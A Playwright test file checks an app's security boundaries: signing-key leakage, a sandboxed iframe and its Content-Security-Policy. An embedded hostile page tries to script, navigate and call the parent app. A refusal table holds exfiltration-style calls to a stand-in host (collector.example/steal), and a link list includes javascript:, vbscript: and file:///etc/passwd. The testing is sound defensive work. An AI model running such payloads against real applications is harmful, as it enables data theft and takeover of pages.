/*
 * Tests the borders between the app, the pages it shows in frames and the world outside. It looks
 * for the signing key in recorded traffic, lets an outside page try to act on the app, runs the
 * app under its Content-Security-Policy, and checks which links reach window.open. Recorders and
 * network answers are set up before page.goto, because an init script only affects documents
 * loaded after it and an early request would otherwise be missed. Two groups are driven by tables,
 * so a new case there is a new row.
 */
import type { Page } from '@playwright/test';
import {
  CRASH_HOST,
  closeInterstitialsWhenShown,
  consoleLines,
  customPage,
  dashboard,
  EVENT_HOST,
  expect,
  keepEveryCrashReport,
  openTile,
  recordCrashReports,
  routeNames,
  sampleApp,
  test,
  tiles,
} from './support.ts';

/**
 * As a route pattern this has no wildcard, so it answers this one address and not the "escaped"
 * addresses that the outside page tries to reach.
 */
const PROMO_PAGE = 'https://example.com/';
/**
 * Throws on an unknown title, so a page renamed in the sample app fails with that title and not
 * later with an undefined route.
 */
const byTitle = (title: string) => {
  const found = sampleApp.customPages.find((p) => p.title === title);
  if (!found) throw new Error(`no page titled ${title}`);
  return found;
};

/** Every securitypolicyviolation of the app's document, recorded from before its first script. */
async function recordViolations(page: Page): Promise<() => Promise<string[]>> {
  // An init script runs in each frame too, but every window gets its own list, and the reader
  // below looks only at the main one. A new navigation starts an empty list.
  await page.addInitScript(() => {
    const seen: string[] = [];
    (window as unknown as { __violations: string[] }).__violations = seen;
    document.addEventListener('securitypolicyviolation', (event) => {
      // The directive comes first and a space ends it; the refusal tests match on exactly that
      // beginning.
      seen.push(`${event.effectiveDirective} ${event.blockedURI}`);
    });
  });
  // Returns a reader and not the list, so a test can ask again later or hand the function straight
  // to expect.poll.
  return () => page.evaluate(() => (window as unknown as { __violations: string[] }).__violations);
}

/** Answers the promotional page; `html` is what the outside site sends. */
const servePromotion = (page: Page, html: string) =>
  page.route(PROMO_PAGE, (route) => route.fulfill({ contentType: 'text/html', body: html }));

/** Opens the overlay's page in its dialog over the about screen; answers the frame it is shown in. */
async function openPromotion(page: Page) {
  // The promotion must already be served when this runs. The hash opens the same route that
  // gamificationPaths names.
  await page.goto(`./?testHooks=1&apiLevel=19&gamificationTickMs=300&gamificationPaths=/about#/about`);
  const banner = page.getByRole('region', { name: 'Title' });
  await banner.getByRole('button', { name: 'Some button text' }).click();
  // The banner and the dialog share the accessible name "Title"; only their roles tell them apart.
  const frame = page.getByRole('dialog', { name: 'Title' }).locator('iframe');
  await expect(frame).toBeVisible();
  return frame;
}

test.describe('the signing key', () => {
  // Three channels are recorded during one walk through the app: requests, console lines and crash
  // reports. They are joined at the end and searched for the key in one go.
  test('never leaves the app: not in a request, a log line or a crash report', async ({ page }) => {
    const key = sampleApp.eventEndpoint.signingKey;
    const sent: string[] = [];
    page.on('request', (request) => {
      // Address, headers and body are all kept, since the key could travel in any of them.
      sent.push(
        `${request.method()} ${request.url()}\n${JSON.stringify(request.headers())}\n${request.postData() ?? ''}`,
      );
    });
    const lines = consoleLines(page);
    await page.addInitScript(keepEveryCrashReport);
    const crashReports = await recordCrashReports(page);
    const reports: URL[] = [];
    await page.route(`${EVENT_HOST}/**`, (route) => {
      const url = new URL(route.request().url());
      // Other paths on this host get the same empty answer but do not count as event reports.
      if (url.pathname === '/v3/event/') reports.push(url);
      return route.fulfill({ contentType: 'application/json; charset=utf-8', body: '{}' });
    });

    // The walk starts on this page so that it lies at the bottom of the stack, where the last step
    // comes back to use its link.
    await page.goto(`./?testHooks=1#${byTitle('Getting Here').routeName}`);
    await expect(customPage(page)).toBeVisible();
    // Back to the dashboard, where the first tile shows an interstitial once ads have loaded: its
    // impression sends the signed report.
    await page.evaluate((route) => window.__kestrav!.pushNamed(route), sampleApp.initialRoute);
    await expect(
      page.getByTestId('native-ad-card').first().getByText('Test ad', { exact: true }),
    ).toBeVisible();
    await closeInterstitialsWhenShown(page);
    // Read before the tap, so the expected route comes from the tile itself and not from a fixed
    // title.
    const tileRoute = await tiles(page).first().getAttribute('data-route');
    await tiles(page).first().click();
    const gettingHere = byTitle('Getting Here').routeName;
    // The tile's page is on top once the interstitial has been closed (a locator assertion lets the
    // handler above close it).
    await expect(page.locator('.kv-route:not([data-leaving="true"])').last()).toHaveAttribute(
      'data-route-name',
      tileRoute!,
    );
    expect(await routeNames(page)).toEqual([gettingHere, sampleApp.initialRoute, tileRoute]);
    await expect.poll(() => reports.length).toBeGreaterThan(0);
    // Only the form is checked: 27 characters, each a small letter, a digit, an underscore or a
    // hyphen. The poll above makes sure that a first report exists.
    expect(reports[0].searchParams.get('_s')).toMatch(/^[a-z0-9_-]{27}$/);

    // An outside link no app can take fails to launch and reaches the crash reports.
    // Each back is waited for: the next one must find the stack the previous one left.
    await page.goBack();
    await expect.poll(() => routeNames(page)).toEqual([gettingHere, sampleApp.initialRoute]);
    await page.goBack();
    await expect.poll(() => routeNames(page)).toEqual([gettingHere]);
    // Routes under the top one may hold frames as well, so the frame is taken from the route that
    // is not inert.
    await page.locator('[data-route-id]:not([inert]) iframe').contentFrame().locator('#link-market').click();
    // Events without an exception count as empty lists, so they neither break the search nor match
    // it.
    await expect
      .poll(() => crashReports.events.flatMap((e) => e.exception?.values?.map((v) => v.value) ?? []))
      .toContainEqual(expect.stringMatching(/^Could not launch market:/));

    const everything = [...sent, ...crashReports.bodies, ...lines].join('\n');
    // Proves that the recording really holds the signed report. Without this, the check for the
    // key would also pass on an empty recording.
    expect(everything).toContain(reports[0].searchParams.get('_s'));
    expect(everything).not.toContain(key);
  });
});

test.describe('a frame showing an outside page', () => {
  // Each attempt notes "done" or "refused" under its name. The results are written out as JSON at
  // the end of the script and again when a bridge message comes back, so the text gains its last
  // entry only with that answer.
  const HOSTILE = `<!doctype html><html><body>
<a id="top-link" href="https://example.com/escaped-by-link" target="_top">leave</a>
<form id="top-form" action="https://example.com/escaped-by-form" target="_top"><button>send</button></form>
<p id="results"></p>
<script>
  const results = {};
  const attempt = (name, act) => {
    try { act(); results[name] = 'done'; } catch (error) { results[name] = 'refused'; }
  };
  attempt('read the app', () => { if (parent.document.title === undefined) throw new Error(); });
  attempt('change the app', () => { parent.document.body.textContent = 'taken over'; });
  attempt('navigate the app', () => { top.location.href = 'https://example.com/escaped'; });
  attempt('reach the app hooks', () => parent.__kestrav.pushNamed('/about'));
  attempt('read its own storage', () => localStorage.length);
  addEventListener('message', (event) => {
    if (event.data && event.data.kestravBridge) results['call an unknown handler'] = event.data.kestravBridge + ': ' + event.data.message;
    document.getElementById('results').textContent = JSON.stringify(results);
  });
  parent.postMessage({ kestravBridge: 'call', id: 1, handler: 'pushNamed', args: ['/about'] }, '*');
  document.getElementById('results').textContent = JSON.stringify(results);
</script></body></html>`;

  test('can neither script nor navigate the app, nor call more than the dialog offers', async ({ page }) => {
    const violations = await recordViolations(page);
    // Has to come before the dialog opens, because the frame asks for its page at that moment.
    await servePromotion(page, HOSTILE);
    const frameElement = await openPromotion(page);
    // Split into whole tokens, since "allow-top-navigation" is also the beginning of
    // "allow-top-navigation-by-user-activation" and the two must be told apart.
    const sandbox = (await frameElement.getAttribute('sandbox'))!.split(/\s+/);
    expect(sandbox).not.toContain('allow-same-origin');
    expect(sandbox).not.toContain('allow-top-navigation');
    expect(sandbox).not.toContain('allow-top-navigation-by-user-activation');

    const frame = frameElement.contentFrame();
    // This entry exists only once the bridge has answered, so the results read next are complete.
    await expect(frame.locator('#results')).toContainText('call an unknown handler');
    const results = JSON.parse((await frame.locator('#results').textContent())!) as Record<string, string>;
    // The whole object is compared, so an attempt that went missing fails the test as surely as
    // one that succeeded.
    expect(results).toEqual({
      'read the app': 'refused',
      'change the app': 'refused',
      'navigate the app': 'refused',
      'reach the app hooks': 'refused',
      'read its own storage': 'refused',
      'call an unknown handler': 'error: No JavaScript handler named "pushNamed"',
    });

    const appUrl = page.url();
    // The script has already tried to navigate by itself. A real click is a separate case, because
    // browsers can treat navigation after a user's action differently.
    await frame.locator('#top-link').click();
    await frame.locator('#top-form button').click();
    // A navigation that does not happen gives no event to wait for, so it is given half a second
    // to show itself.
    await page.waitForTimeout(500);
    expect(page.url()).toBe(appUrl);
    // The about screen with the dialog over it, as before.
    expect(await routeNames(page)).toEqual(['/about', '']);
    await expect(page.locator('.kv-route[data-route-name="/about"]')).toBeAttached();
    await expect(page).toHaveTitle(sampleApp.appName);
    // The dialog's own handler still works: the page may close its dialog, and only that.
    expect(await violations()).toEqual([]);
  });
});

test.describe('the Content-Security-Policy', () => {
  test('is set by the page and allows everything the app does', async ({ page }) => {
    const violations = await recordViolations(page);
    const policy = await (await page.request.get('./')).text();
    // Only white space may stand between the head tag and the policy: a policy in a meta element
    // does not govern what comes before it. The raw HTML is read, so this is the order as served.
    expect(policy).toMatch(
      /<head>\s*<meta http-equiv="Content-Security-Policy" content="default-src 'self';/,
    );
    await page.route(`${EVENT_HOST}/**`, (route) =>
      route.fulfill({ contentType: 'application/json; charset=utf-8', body: '{"interstitialDelay":0}' }),
    );
    await servePromotion(page, '<!doctype html><p>Promotion</p>');
    await recordCrashReports(page);

    // The address asks for consent, ads and the promotion in one run, so the list of violations
    // covers all of them.
    await page.goto(
      './?testHooks=1&adsLoadMs=50&consent=required&gamificationTickMs=300&gamificationPaths=/about',
    );
    await page
      .getByRole('dialog', { name: 'Test consent form' })
      .getByRole('button', { name: 'Consent', exact: true })
      .click();
    await closeInterstitialsWhenShown(page);
    await openTile(page, 0);
    await page.goBack();
    await expect(dashboard(page)).toBeVisible();
    await dashboard(page).getByRole('button', { name: 'About', exact: true }).click();
    await page
      .getByRole('region', { name: 'Title' })
      .getByRole('button', { name: 'Some button text' })
      .click();
    const promotion = page.getByRole('dialog', { name: 'Title' }).locator('iframe').contentFrame();
    await expect(promotion.getByText('Promotion')).toBeVisible();
    // The event host, the crash-report host and the font catalogue may be reached (the catalogue is
    // refused by this test's network, not by the policy).
    const reached = await page.evaluate(
      async ([eventHost, crashHost]) => {
        // fetch rejects when the policy or the network stops it, but resolves on any HTTP status.
        // "reached" therefore means that an answer came, not that it was a good one.
        const outcome = async (url: string) =>
          fetch(url, { method: 'POST', body: '{}' }).then(
            () => 'reached',
            () => 'refused',
          );
        const sheet = document.createElement('link');
        sheet.rel = 'stylesheet';
        sheet.href = 'https://fonts.googleapis.com/css2?family=Lato:wght@700';
        // Load and error both end the wait: whether the sheet arrives does not matter, only
        // whether the policy objects.
        const sheetDone = new Promise((resolve) => {
          sheet.onload = sheet.onerror = resolve;
        });
        document.head.append(sheet);
        const font = new FontFace('Probe', 'url(https://fonts.gstatic.com/s/lato/v24/probe.woff2)');
        // The font's failure is swallowed for the same reason; a refusal by the policy would still
        // be in the violations.
        await Promise.all([sheetDone, font.load().catch(() => {})]);
        sheet.remove();
        return [await outcome(`${eventHost}/v3/ping/`), await outcome(`${crashHost}/api/1/envelope/`)];
      },
      [EVENT_HOST, CRASH_HOST],
    );
    expect(reached).toEqual(['reached', 'reached']);
    // Covers the whole run from the first page load on, not only the probes just made.
    expect(await violations()).toEqual([]);
  });

  // The code is kept as text because it runs inside the page. An inline script and a script from
  // another host are both reported under script-src-elem, while eval falls under script-src.
  const REFUSED: readonly [string, string, string][] = [
    // what the page tries, the directive that refuses it, the code that tries it
    ['a request to another host', 'connect-src', "fetch('https://collector.example/steal').catch(() => {})"],
    [
      'a picture from another host',
      'img-src',
      "document.body.append(Object.assign(new Image(), { src: 'https://collector.example/p.png' }))",
    ],
    [
      'a frame of another scheme',
      'frame-src',
      "document.body.append(Object.assign(document.createElement('iframe'), { src: 'data:text/html,<p>x</p>' }))",
    ],
    [
      'a script from another host',
      'script-src-elem',
      "document.body.append(Object.assign(document.createElement('script'), { src: 'https://collector.example/x.js' }))",
    ],
    [
      'an inline script',
      'script-src-elem',
      "document.body.append(Object.assign(document.createElement('script'), { textContent: 'window.ran = 1' }))",
    ],
    // From a task of the page's own (code the test tool runs directly is exempt).
    ['eval', 'script-src', "setTimeout(() => { try { eval('1'); } catch {} }, 0)"],
    [
      'a style sheet from another host',
      'style-src-elem',
      "document.head.append(Object.assign(document.createElement('link'), { rel: 'stylesheet', href: 'https://collector.example/x.css' }))",
    ],
    ['a worker from a data address', 'worker-src', "try { new Worker('data:text/javascript,1'); } catch {}"],
    [
      'a plug-in object',
      'object-src',
      "document.body.append(Object.assign(document.createElement('object'), { data: '/x.swf' }))",
    ],
    [
      'a form sent anywhere',
      'form-action',
      "const f = Object.assign(document.createElement('form'), { action: 'https://collector.example/f', method: 'post' }); document.body.append(f); f.requestSubmit()",
    ],
  ];

  // Each row becomes a test of its own, with a fresh page and a fresh list of violations.
  for (const [what, directive, code] of REFUSED) {
    test(`refuses ${what}`, async ({ page }) => {
      const violations = await recordViolations(page);
      await page.goto('./?apiLevel=19');
      await expect(dashboard(page)).toBeVisible();
      // The wrapping function keeps a row's variables out of the global scope, and its braces
      // return nothing, so evaluate does not wait for a row's fetch.
      await page.evaluate(`(() => { ${code} })()`);
      // The space in the pattern ends the directive: "^script-src " matches the eval row but not
      // "script-src-elem". It is polled because some rows are refused only after the code has
      // returned.
      await expect.poll(violations).toContainEqual(expect.stringMatching(new RegExp(`^${directive} `)));
    });
  }
});

test.describe('outside launches', () => {
  // "httpx:" is here because a check for addresses that merely begin with "http" would let it
  // through. The row in capitals shows that the case of the scheme does not matter.
  const LINKS = [
    // href, opened outside
    ['https://example.com/a', true],
    ['HTTP://EXAMPLE.COM/B', true],
    ['mailto:office@example.com', true],
    ['tel:+441632960000', true],
    ['sms:+441632960000', true],
    ['market://details?id=com.example', false],
    ['javascript:window.opened=1', false],
    ['data:text/html,<p>x</p>', false],
    ['file:///etc/passwd', false],
    ['intent://scan/#Intent;scheme=zxing;end', false],
    ['ftp://ftp.example.org/x', false],
    ['httpx://example.com/', false],
    ['vbscript:msgbox(1)', false],
  ] as const;

  // The time limit grows with the table: 13 links give 60 s + 13 × 10 s = 190 s.
  test('open only web, mail, phone and message addresses, as the page wrote them', async ({ page }) => {
    // One fresh start of the app per link.
    test.setTimeout(60_000 + LINKS.length * 10_000);
    await page.addInitScript(() => {
      const opened: string[] = [];
      (window as unknown as { __opened: string[] }).__opened = opened;
      // Stands in for the browser's own function: it notes the address and returns null, so no
      // window really opens.
      window.open = (url?: string | URL) => {
        opened.push(String(url));
        return null;
      };
    });
    const usefulLinks = byTitle('Useful Links');
    const opened: string[] = [];
    // A fresh page for each link: a link the web view loads in place replaces the page.
    for (const [i, [href, out]] of LINKS.entries()) {
      // The changing link number makes each address new. Going to the very same address with a
      // hash would only move within the loaded document, and the old page and list would stay.
      await page.goto(`./?testHooks=1&ads=nofill&link=${i}#${usefulLinks.routeName}`);
      const frame = page.locator('[data-route-id]:not([inert]) iframe').contentFrame();
      // The link goes into the packaged page itself, once it has loaded (not into the frame's first
      // blank document, which the page then replaces).
      await expect(frame.getByRole('heading', { level: 1 })).toBeVisible();
      await frame.locator('body').evaluate((body, link) => {
        const a = document.createElement('a');
        a.id = 'outside';
        a.setAttribute('href', link);
        a.textContent = link;
        body.prepend(a);
      }, href);
      await frame.locator('#outside').click();
      const opens = () => page.evaluate(() => (window as unknown as { __opened: string[] }).__opened.length);
      // Each start has its own list, so exactly one entry means that this link was opened once.
      if (out) await expect.poll(opens).toBe(1);
      // A link that must not open gives no sign of having been handled: it is given a moment to go wrong.
      else await page.waitForTimeout(200);
      expect(await routeNames(page)).toEqual([usefulLinks.routeName]);
      // Copied out now, because the next start of the app begins with an empty list.
      opened.push(...(await page.evaluate(() => (window as unknown as { __opened: string[] }).__opened)));
    }
    expect(opened).toEqual(LINKS.filter(([, out]) => out).map(([href]) => href));
  });
});
